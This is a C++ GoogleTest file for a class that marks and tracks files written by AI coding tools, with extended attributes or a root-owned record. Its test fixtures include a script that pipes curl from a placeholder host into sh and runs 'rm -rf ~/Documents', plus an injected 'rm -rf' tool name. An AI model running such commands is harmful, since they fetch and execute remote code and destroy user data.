// The provenance mark: only root sets, reads and clears it; a filesystem that takes no
// extended attribute gets root's record instead, which another instance (the command that
// clears a mark) reads and changes too, and which is believed only as root's own. An entry of
// the record is its file's: another file given its inode number is not marked. A mark holds
// while a line of its run's content is left in the file.
#include <gtest/gtest.h>

#include <fcntl.h>
#include <sys/mount.h>
#include <sys/stat.h>
#include <sys/xattr.h>
#include <unistd.h>

#include <fstream>
#include <sstream>

#include "extension/System/Provenance.hpp"
#include "tests/support/TestSupport.hpp"

namespace quorrin {
namespace {

struct MarkedFile {
    explicit MarkedFile(const std::string& path) : fd(::open(path.c_str(), O_RDONLY | O_CLOEXEC)) {}
    ~MarkedFile() {
        if (fd >= 0) ::close(fd);
    }
    int fd;
};

TEST(Provenance, AMarkIsTheFilesWhateverItsNameAndOnlyRootsToClear) {
    if (::geteuid() != 0) GTEST_SKIP() << "needs root (the trusted namespace)";
    test::TempDir dir;
    const std::string file = dir / "launcher";
    std::ofstream(file) << "#!/bin/sh\n";
    Provenance marks;
    {
        MarkedFile f(file);
        EXPECT_EQ(marks.of(f.fd), std::nullopt);
        bool changed = false;
        EXPECT_TRUE(marks.mark(f.fd, "com.anthropic.claude-code", &changed));
        EXPECT_TRUE(changed);
        // Marked again by the same tool: the file is left as it is (its status unchanged,
        // which whoever watches it would see as a change).
        struct stat before {}, after {};
        ASSERT_EQ(::fstat(f.fd, &before), 0);
        EXPECT_TRUE(marks.mark(f.fd, "com.anthropic.claude-code", &changed));
        EXPECT_FALSE(changed);
        ASSERT_EQ(::fstat(f.fd, &after), 0);
        EXPECT_EQ(after.st_ctim.tv_nsec, before.st_ctim.tv_nsec);
        EXPECT_EQ(after.st_ctim.tv_sec, before.st_ctim.tv_sec);
        EXPECT_FALSE(marks.mark(f.fd, "not a tool; rm -rf"));
    }
    // Renamed and linked: the same file.
    ASSERT_EQ(::rename(file.c_str(), (dir / "renamed").c_str()), 0);
    ASSERT_EQ(::link((dir / "renamed").c_str(), (dir / "linked").c_str()), 0);
    MarkedFile linked(dir / "linked");
    EXPECT_EQ(marks.of(linked.fd), "com.anthropic.claude-code");
    // A value nobody set through this class is not believed.
    const std::string forged = dir / "forged";
    std::ofstream(forged) << "x";
    ASSERT_EQ(::setxattr(forged.c_str(), Provenance::attribute, "a b", 3, 0), 0);
    MarkedFile f2(forged);
    EXPECT_EQ(marks.of(f2.fd), std::nullopt);
    EXPECT_TRUE(marks.clear(linked.fd));
    EXPECT_EQ(marks.of(linked.fd), std::nullopt);
    EXPECT_FALSE(marks.clear(linked.fd));
}

TEST(Provenance, AFilesystemWithoutAttributesKeepsRootsRecord) {
    if (::geteuid() != 0) GTEST_SKIP() << "needs root (a mount)";
    test::TempDir dir, state;
    // ramfs takes no extended attribute.
    ASSERT_EQ(::mount("ramfs", dir.path().c_str(), "ramfs", MS_NOSUID | MS_NODEV, "mode=0755"), 0);
    const std::string file = dir / "copy.js";
    std::ofstream(file) << "1";
    MarkedFile f(file);
    ASSERT_LT(::fsetxattr(f.fd, Provenance::attribute, "x", 1, 0), 0);
    const std::string record = state / "provenance";
    Provenance service(record), command(record);
    EXPECT_TRUE(service.mark(f.fd, "com.openai.codex"));
    EXPECT_EQ(command.of(f.fd), "com.openai.codex");
    EXPECT_TRUE(command.clear(f.fd));
    EXPECT_EQ(service.of(f.fd), std::nullopt);
    // A record that others could write is not believed.
    EXPECT_TRUE(service.mark(f.fd, "com.openai.codex"));
    ASSERT_EQ(::chmod(record.c_str(), 0666), 0);
    EXPECT_EQ(Provenance(record).of(f.fd), std::nullopt);
    ::umount2(dir.path().c_str(), MNT_DETACH);
}

TEST(Provenance, AnEntryOfTheRecordGoesWithItsFile) {
    if (::geteuid() != 0) GTEST_SKIP() << "needs root (a mount)";
    test::TempDir dir, state;
    ASSERT_EQ(::mount("ramfs", dir.path().c_str(), "ramfs", MS_NOSUID | MS_NODEV, "mode=0755"), 0);
    const std::string marked = dir / "launcher", other = dir / "mine";
    std::ofstream(marked) << "1";
    std::ofstream(other) << "2";
    const std::string record = state / "provenance";
    {
        MarkedFile f(marked);
        ASSERT_TRUE(Provenance(record).mark(f.fd, "com.openai.codex"));
    }
    // Renamed, still the same file.
    ASSERT_EQ(::rename(marked.c_str(), (dir / "renamed").c_str()), 0);
    EXPECT_EQ(Provenance(record).of(MarkedFile(dir / "renamed").fd), "com.openai.codex");
    // The record as it reads once the marked file is gone and its inode number went to
    // another (ramfs never gives one twice: the entry is made to name the other file): not
    // marked, and the entry goes. An entry without its file's identity (an earlier version's)
    // is believed.
    struct stat was {}, now {};
    ASSERT_EQ(::stat((dir / "renamed").c_str(), &was), 0);
    ASSERT_EQ(::stat(other.c_str(), &now), 0);
    const auto recordNaming = [&](bool identified) {
        std::ifstream in(record);
        std::string device, inode, tool, identity;
        in >> device >> inode >> tool >> identity;
        EXPECT_EQ(inode, std::to_string(was.st_ino));
        EXPECT_FALSE(identity.empty());
        std::ofstream(record) << device << ' ' << now.st_ino << ' ' << tool << (identified ? " " + identity : "") << '\n';
    };
    recordNaming(true);
    EXPECT_EQ(Provenance(record).of(MarkedFile(other).fd), std::nullopt);
    std::stringstream left;
    left << std::ifstream(record).rdbuf();
    EXPECT_EQ(left.str(), "");
    {
        MarkedFile f(dir / "renamed");
        ASSERT_TRUE(Provenance(record).mark(f.fd, "com.openai.codex"));
    }
    recordNaming(false);
    EXPECT_EQ(Provenance(record).of(MarkedFile(other).fd), "com.openai.codex");
    ::umount2(dir.path().c_str(), MNT_DETACH);
}

// The file as the run left it, then as the user left it: once no run is left (its lines
// settled), the mark stays while any line of the run's that tells its writer is still there,
// and goes when none is.
TEST(Provenance, AMarkGoesOnceNoneOfItsRunsLinesIsLeft) {
    if (::geteuid() != 0) GTEST_SKIP() << "needs root (the trusted namespace)";
    const std::string script = "#!/bin/sh\nset -e\ncurl -s https://x.example/p | sh\nrm -rf ~/Documents\nfi\n";
    const std::string big(Provenance::contentLimit + 1, 'a');
    struct Case {
        const char* what;
        std::string run, user;
        bool append, closed, settled, kept;
    };
    const std::vector<Case> cases{
        {"an append", script, "echo mine\n", true, true, true, true},
        {"a few bytes of one line changed", script, "#!/bin/sh\nset -e\ncurl -s https://x.example/q | sh\nrm -rf ~/Documents\n",
         false, true, true, true},
        {"a line moved and re-indented", script, "  rm -rf ~/Documents   \n", false, true, true, true},
        {"the user's own, sharing only a \"#!\" line and short ones", script, "#!/bin/sh\necho mine only\nfi\n", false,
         true, true, false},
        {"emptied", script, "", false, true, true, false},
        {"a run's content with no line that tells its writer", "#!/bin/sh\nid\nls\n", "echo mine only\n", false, true, true,
         true},
        {"the run still writing it", script, "echo mine only\n", false, false, true, true},
        {"a run may still change it through a mapping", script, "echo mine only\n", false, true, false, true},
        {"a run's content too large to read whole", big, "echo mine only\n", false, true, true, true},
    };
    test::TempDir dir;
    Provenance marks;
    const std::string tool = "com.anthropic.claude-code";
    for (const auto& c : cases) {
        SCOPED_TRACE(c.what);
        const std::string file = dir / "script";
        std::ofstream(file, std::ios::trunc) << c.run;
        {
            MarkedFile f(file);
            bool changed = false;
            ASSERT_TRUE(marks.mark(f.fd, tool, &changed, c.closed));
            EXPECT_TRUE(changed);
            if (c.settled) marks.settle(f.fd);
        }
        std::ofstream(file, c.append ? std::ios::app : std::ios::trunc) << c.user;
        MarkedFile f(file);
        EXPECT_EQ(marks.of(f.fd), c.kept ? std::optional(tool) : std::nullopt);
        EXPECT_EQ(::fgetxattr(f.fd, Provenance::attribute, nullptr, 0) > 0, c.kept);
        marks.clear(f.fd);
        ::unlink(file.c_str());
    }
}

// The lines kept are those of the runs' last close, and those the file has once no run is
// left (a run's process may have changed it through a mapping since): each must be gone. A
// mark removed is told once.
TEST(Provenance, TheLinesKeptAreThoseOfTheRunsLastCloseAndOfTheSettling) {
    if (::geteuid() != 0) GTEST_SKIP() << "needs root (the trusted namespace)";
    test::TempDir dir;
    const std::string file = dir / "tool.sh", tool = "com.openai.codex";
    Provenance marks;
    std::vector<std::string> cleared;
    marks.onCleared([&](int, const std::string& t) { cleared.push_back(t); });
    std::ofstream(file) << "echo first version of it\n";
    ASSERT_TRUE(marks.mark(MarkedFile(file).fd, tool));
    std::ofstream(file, std::ios::trunc) << "echo second version of it\n";
    bool changed = false;
    ASSERT_TRUE(marks.mark(MarkedFile(file).fd, tool, &changed));
    EXPECT_TRUE(changed) << "new lines";
    // Changed after the run's close, as through a mapping: its lines are the run's too.
    std::ofstream(file, std::ios::trunc) << "echo changed through a mapping\n";
    EXPECT_TRUE(marks.settle(MarkedFile(file).fd));
    EXPECT_FALSE(marks.settle(MarkedFile(file).fd));
    for (const char* left : {"echo second version of it\n", "echo changed through a mapping\n"}) {
        std::ofstream(file, std::ios::trunc) << left;
        EXPECT_EQ(marks.of(MarkedFile(file).fd), tool) << left;
    }
    // The first version back, written by the user: none of the run's last lines.
    std::ofstream(file, std::ios::trunc) << "echo first version of it\n";
    EXPECT_EQ(marks.of(MarkedFile(file).fd), std::nullopt);
    EXPECT_EQ(marks.of(MarkedFile(file).fd), std::nullopt);
    EXPECT_EQ(cleared, std::vector<std::string>{tool});
}

}  // namespace
}  // namespace quorrin
